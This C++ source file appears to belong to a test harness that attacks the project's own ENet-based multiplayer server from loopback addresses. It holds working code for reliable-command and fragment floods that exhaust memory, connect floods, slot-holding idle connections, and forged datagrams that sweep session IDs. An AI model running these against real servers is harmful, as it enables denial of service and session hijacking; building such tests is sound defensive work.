#include "Attacks.h"

#include "multiplayer/Wire.h"

#include <arpa/inet.h>

#include <algorithm>
#include <utility>

namespace attacks {
namespace {

using multiplayer::Bytes;
using Clock = std::chrono::steady_clock;

// ENet's enumerations of commands and flags are apart.
constexpr enet_uint8 acknowledged(int command) {
    return static_cast<enet_uint8>(command | ENET_PROTOCOL_COMMAND_FLAG_ACKNOWLEDGE);
}

// Datagrams as large as a usual path carries.
constexpr std::size_t kDatagramSize = 1400;
constexpr std::uint16_t kWaitingCommands = 28'600;

template <typename Command>
Bytes bytesOf(const Command& command) {
    const auto* begin = reinterpret_cast<const std::uint8_t*>(&command);
    return Bytes(begin, begin + sizeof command);
}

// Packs commands into as few datagrams as they fit.
Datagrams pack(const std::vector<Bytes>& commands) {
    Datagrams datagrams(1);
    for (const Bytes& command : commands) {
        if (datagrams.back().size() + command.size() > kDatagramSize - sizeof(ENetProtocolHeader))
            datagrams.emplace_back();
        datagrams.back().insert(datagrams.back().end(), command.begin(), command.end());
    }
    return datagrams;
}

// Every one after `next`, which never comes.
Datagrams waitingCommands(std::uint16_t next, bool newestFirst) {
    std::vector<Bytes> commands;
    for (std::uint16_t i = 1; i <= kWaitingCommands; ++i)
        commands.push_back(reliableCommand(static_cast<std::uint16_t>(next + i)));
    if (newestFirst)
        std::reverse(commands.begin(), commands.end());
    return pack(commands);
}

Datagrams sameCommand(std::uint16_t next) {
    return pack(std::vector<Bytes>(kWaitingCommands, reliableCommand(static_cast<std::uint16_t>(next + 1))));
}

// A packet of three pieces: the middle one is missing, then sent with a length of its own.
Datagrams unfinishedFragments(std::uint16_t next) {
    const auto piece = [&](std::uint32_t number, std::uint32_t total) {
        return fragmentCommand({next, static_cast<std::uint16_t>(next + number), 3, number, total, number * 100, 100});
    };
    return {piece(0, 300), piece(2, 300), piece(1, 301)};
}

// Each asks for a bitmap of a million fragments and a packet of 4 KB.
Datagrams millionFragments(std::uint16_t next) {
    std::vector<Bytes> commands;
    for (std::uint16_t i = 1; i <= 1000; ++i) {
        const auto start = static_cast<std::uint16_t>(next + i);
        commands.push_back(fragmentCommand({start, start, 1'000'000, 0, 4096, 0, 1}));
    }
    return pack(commands);
}

// A ping, which every end acknowledges and which proves only that its sender is there.
Bytes ping() {
    ENetProtocolPing command{};
    command.header.command = acknowledged(ENET_PROTOCOL_COMMAND_PING);
    command.header.channelID = 0xFF;
    return bytesOf(command);
}

} // namespace

multiplayer::HostAddress loopback(std::uint8_t second, std::uint8_t third, std::uint8_t fourth) {
    return htonl((127u << 24) | (second << 16) | (third << 8) | fourth);
}

Bytes reliableCommand(std::uint16_t sequence, multiplayer::ByteView data) {
    ENetProtocolSendReliable command{};
    command.header.command = acknowledged(ENET_PROTOCOL_COMMAND_SEND_RELIABLE);
    command.header.channelID = 0;
    command.header.reliableSequenceNumber = ENET_HOST_TO_NET_16(sequence);
    command.dataLength = ENET_HOST_TO_NET_16(static_cast<enet_uint16>(data.size()));
    Bytes bytes = bytesOf(command);
    bytes.insert(bytes.end(), data.begin(), data.end());
    return bytes;
}

Bytes fragmentCommand(const Fragment& fragment) {
    ENetProtocolSendFragment command{};
    command.header.command = acknowledged(ENET_PROTOCOL_COMMAND_SEND_FRAGMENT);
    command.header.channelID = 0;
    command.header.reliableSequenceNumber = ENET_HOST_TO_NET_16(fragment.sequence);
    command.startSequenceNumber = ENET_HOST_TO_NET_16(fragment.start);
    command.dataLength = ENET_HOST_TO_NET_16(static_cast<enet_uint16>(fragment.length));
    command.fragmentCount = ENET_HOST_TO_NET_32(fragment.count);
    command.fragmentNumber = ENET_HOST_TO_NET_32(fragment.number);
    command.totalLength = ENET_HOST_TO_NET_32(fragment.totalLength);
    command.fragmentOffset = ENET_HOST_TO_NET_32(fragment.offset);
    Bytes bytes = bytesOf(command);
    bytes.resize(bytes.size() + fragment.length, 'f');
    return bytes;
}

const std::vector<Attack>& commandAttacks() {
    static const std::vector<Attack> attacks{
        {"waiting commands, newest first", [](std::uint16_t next) { return waitingCommands(next, true); }},
        {"waiting commands, oldest first", [](std::uint16_t next) { return waitingCommands(next, false); }},
        {"one command again and again", sameCommand},
        {"fragments that never make a packet", unfinishedFragments},
        {"packets of a million fragments", millionFragments},
    };
    return attacks;
}

Intruder::Intruder(const multiplayer::Endpoint& server, multiplayer::HostAddress from, std::string appId)
    : m_host(server, from), m_appId(std::move(appId)) {}

void Intruder::service() {
    namespace wire = multiplayer::wire;
    m_host.service();
    if (m_host.connected && !std::exchange(m_greeted, true)) {
        m_host.send(*wire::encode(wire::Hello{wire::kProtocolVersion, m_appId, "1", "0", "intruder"}));
        m_host.send(*wire::encode(wire::JoinOrCreate{}));
    }
    if (m_attack && isSeated() && !std::exchange(m_attacked, true)) {
        m_sender = std::jthread([this, next = m_host.nextSequence()] {
            for (const Bytes& commands : m_attack->datagrams(next))
                m_host.sendRaw(m_host.framed(commands));
        });
    }
}

std::string dotted(multiplayer::HostAddress address) {
    const auto* bytes = reinterpret_cast<const std::uint8_t*>(&address);
    return std::to_string(bytes[0]) + '.' + std::to_string(bytes[1]) + '.' + std::to_string(bytes[2]) + '.' +
           std::to_string(bytes[3]);
}

struct Walkouts::Link final : multiplayer::Listener {
    Link(const std::string& appId, const std::string& appVersion, int& meetingCount)
        : client(*this, appId, appVersion), meetings(meetingCount) {}

    void joinRoomEventAction(int playerCount) override {
        if (playerCount == multiplayer::kRoomSize && client.opLeaveRoom())
            ++meetings;
    }
    void leaveRoomEventAction() override { client.opLeaveRoom(); }

    multiplayer::Client client;
    int& meetings;
};

Walkouts::Walkouts(const multiplayer::Endpoint& server, multiplayer::HostAddress from, const std::string& appId,
                   int links, const std::string& appVersion)
    : m_server(server), m_from(dotted(from)) {
    for (int i = 0; i < links; ++i)
        m_links.push_back(std::make_unique<Link>(appId, appVersion, m_meetings));
}

Walkouts::~Walkouts() = default;

void Walkouts::service() {
    using State = multiplayer::Client::State;
    for (const auto& link : m_links) {
        multiplayer::Client& client = link->client;
        switch (client.getState()) {
        case State::Disconnected:
            client.connect({m_server, "0", "walkout", m_from});
            break;
        case State::Connected:
            client.opJoinRandomOrCreateRoom();
            break;
        default:
            break;
        }
        client.service();
    }
}

struct Idlers::Link {
    Link(const multiplayer::Endpoint& server, multiplayer::HostAddress address)
        : host(server, address), from(address) {}
    BareHost host;
    multiplayer::HostAddress from;
    bool greeted = false;
};

Idlers::Idlers(const multiplayer::Endpoint& server, std::vector<multiplayer::HostAddress> from, int perAddress,
               bool redial)
    : m_server(server), m_redial(redial) {
    for (const multiplayer::HostAddress address : from)
        for (int i = 0; i < perAddress; ++i)
            m_links.push_back(std::make_unique<Link>(server, address));
}

Idlers::~Idlers() = default;

void Idlers::service() {
    namespace wire = multiplayer::wire;
    for (auto& link : m_links) {
        link->host.service();
        if (link->host.droppedFor) {
            ++m_dropped;
            if (m_redial)
                link = std::make_unique<Link>(m_server, link->from);
            continue;
        }
        if (link->host.connected && !std::exchange(link->greeted, true))
            link->host.send(*wire::encode(wire::Hello{wire::kProtocolVersion, "idle", "1", "0", "idler"}));
    }
}

std::size_t Idlers::holding() const {
    return std::ranges::count_if(m_links, [](const auto& link) { return link->greeted && !link->host.droppedFor; });
}

struct Sitters::Link {
    Link(const multiplayer::Endpoint& server, multiplayer::HostAddress address, std::int32_t room)
        : host(server, address), from(address), pair(room) {}
    BareHost host;
    multiplayer::HostAddress from;
    std::int32_t pair;
    bool greeted = false;
    bool seated = false;
    Clock::time_point nextPing;
};

Sitters::Sitters(const multiplayer::Endpoint& server, const std::vector<multiplayer::HostAddress>& from,
                 std::size_t count, Manner manner, bool redial)
    : m_server(server), m_manner(manner), m_redial(redial) {
    for (std::size_t i = 0; i < count; ++i)
        m_links.push_back(std::make_unique<Link>(server, from[i % from.size()], static_cast<std::int32_t>(i / 2)));
}

Sitters::~Sitters() = default;

void Sitters::service() {
    namespace wire = multiplayer::wire;
    const auto now = Clock::now();
    for (auto& link : m_links) {
        if (link->seated && m_manner == Manner::Pinging) {
            if (now >= link->nextPing) {
                link->nextPing = now + kPingInterval;
                link->host.sendDatagram(ping());
            }
            continue;
        }
        if (link->seated && m_manner == Manner::Playing && now >= link->nextPing) {
            link->nextPing = now + std::chrono::seconds(1);
            link->host.send(*wire::encode(wire::Event{0, {}}));
        }
        link->host.service();
        if (link->host.droppedFor) {
            ++m_dropped;
            if (m_redial)
                link = std::make_unique<Link>(m_server, link->from, link->pair);
            continue;
        }
        if (link->host.connected && !std::exchange(link->greeted, true)) {
            link->host.send(*wire::encode(wire::Hello{wire::kProtocolVersion, "sitting", "1", "0", "sitter"}));
            link->host.send(*wire::encode(wire::JoinOrCreate{{"", {{"pair", link->pair}}}}));
        }
        const auto message = link->seated ? std::nullopt : wire::decode(link->host.lastReceived);
        const auto* joined = message ? std::get_if<wire::PlayerJoined>(&*message) : nullptr;
        if (joined && joined->playerCount == multiplayer::kRoomSize) {
            link->seated = true;
            link->nextPing = m_manner == Manner::Playing ? now : now + kPingInterval;
            ++m_seated;
        }
    }
}

Bytes connectDatagram(std::uint32_t connectId) {
    multiplayer::PublicKey key;
    multiplayer::randomBytes(key);
    return multiplayer::LinkGuard::request(connectId, key);
}

void floodConnects(const multiplayer::Endpoint& server, const std::vector<multiplayer::HostAddress>& from,
                   std::size_t count) {
    const ENetAddress to{*multiplayer::parseHostAddress(server.host), server.port};
    std::uint32_t connectId = 0x5eed0000;
    std::size_t sent = 0;
    for (std::size_t i = 0; i < from.size(); ++i) {
        const ENetSocket socket = enet_socket_create(ENET_SOCKET_TYPE_DATAGRAM);
        const ENetAddress local{from[i], 0};
        if (socket == ENET_SOCKET_NULL || enet_socket_bind(socket, &local) != 0) {
            enet_socket_destroy(socket);
            continue;
        }
        // The rest of the count, shared by the addresses still to come.
        const std::size_t share = (count - sent) / (from.size() - i);
        sent += share;
        for (std::size_t j = 0; j < share; ++j) {
            Bytes datagram = connectDatagram(connectId++);
            const ENetBuffer buffer{datagram.data(), datagram.size()};
            enet_socket_send(socket, &to, &buffer, 1);
        }
        enet_socket_destroy(socket);
    }
}

namespace forgeries {

Bytes forged(std::uint16_t slot, std::uint8_t session, multiplayer::ByteView commands, bool guessed,
             std::mt19937& random) {
    const auto word = static_cast<std::uint16_t>(slot | (session << ENET_PROTOCOL_HEADER_SESSION_SHIFT) |
                                                 ENET_PROTOCOL_HEADER_FLAG_SENT_TIME);
    Bytes datagram{static_cast<std::uint8_t>(word >> 8), static_cast<std::uint8_t>(word), 0, 0};
    const auto guess = [&](std::size_t size) {
        for (std::size_t i = 0; i < size; ++i)
            datagram.push_back(static_cast<std::uint8_t>(random()));
    };
    if (guessed)
        guess(4);
    datagram.insert(datagram.end(), commands.begin(), commands.end());
    if (guessed)
        guess(multiplayer::LinkGuard::kTagSize);
    return datagram;
}

std::vector<Bytes> sweep(multiplayer::ByteView commands, std::uint16_t count, std::uint16_t first) {
    std::mt19937 random(7);
    std::vector<Bytes> datagrams;
    for (const bool guessed : {false, true}) {
        for (std::uint16_t slot = first; slot < first + count; ++slot) {
            for (std::uint8_t session = 0; session < kSessions; ++session)
                datagrams.push_back(forged(slot, session, commands, guessed, random));
        }
    }
    return datagrams;
}

Bytes disconnect() {
    ENetProtocolDisconnect command{};
    command.header.command = ENET_PROTOCOL_COMMAND_DISCONNECT;
    command.header.channelID = 0xFF;
    return bytesOf(command);
}

Bytes unreliable() {
    ENetProtocolSendUnreliable command{};
    command.header.command = ENET_PROTOCOL_COMMAND_SEND_UNRELIABLE;
    command.dataLength = ENET_HOST_TO_NET_16(1);
    Bytes bytes = bytesOf(command);
    bytes.push_back('u');
    return bytes;
}

std::vector<Bytes> moves(multiplayer::ByteView event, std::uint16_t count, std::uint16_t first) {
    const Bytes frame =
        multiplayer::wire::encode(multiplayer::wire::Event{0, Bytes(event.begin(), event.end())}).value();
    std::vector<Bytes> datagrams;
    for (std::uint16_t lowest = 1; lowest < 512; lowest += 32) {
        Bytes commands;
        for (std::uint16_t sequence = lowest; sequence < lowest + 32; ++sequence) {
            const Bytes command = reliableCommand(sequence, frame);
            commands.insert(commands.end(), command.begin(), command.end());
        }
        for (Bytes& datagram : sweep(commands, count, first))
            datagrams.push_back(std::move(datagram));
    }
    return datagrams;
}

Bytes altered(Bytes datagram, std::uint32_t counter, std::size_t at) {
    const std::size_t header = (datagram[0] & 0x80) ? sizeof(ENetProtocolHeader) : sizeof(enet_uint16);
    for (std::size_t i = 0; i < 4 && header + i < datagram.size(); ++i)
        datagram[header + i] = static_cast<std::uint8_t>(counter >> (24 - 8 * i));
    if (at != 0 && at < datagram.size())
        datagram[at] ^= 1;
    return datagram;
}

std::vector<Bytes> alterations(const Bytes& datagram, std::uint32_t counter, int rounds) {
    std::vector<Bytes> datagrams;
    for (int round = 0; round < rounds; ++round) {
        datagrams.push_back(altered(datagram, counter++, 0));
        for (std::size_t at = sizeof(ENetProtocolHeader) + 4; at < datagram.size(); ++at)
            datagrams.push_back(altered(datagram, counter++, at));
    }
    return datagrams;
}

} // namespace forgeries

} // namespace attacks
